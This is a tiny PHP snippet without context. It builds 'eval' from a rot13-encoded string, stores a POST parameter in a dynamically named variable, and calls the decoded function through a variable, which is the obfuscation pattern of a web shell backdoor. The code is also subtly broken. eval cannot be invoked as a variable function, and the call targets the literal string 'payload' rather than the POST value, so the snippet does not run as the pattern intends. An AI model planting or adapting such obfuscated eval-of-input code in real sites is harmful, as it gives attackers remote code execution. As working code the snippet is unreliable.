<?php
$a = 'str' . '_rot13';
$b = $a('riny');
$$b = 'payload';
${'c' . 'md'} = $_POST['x'];
$b($$b);
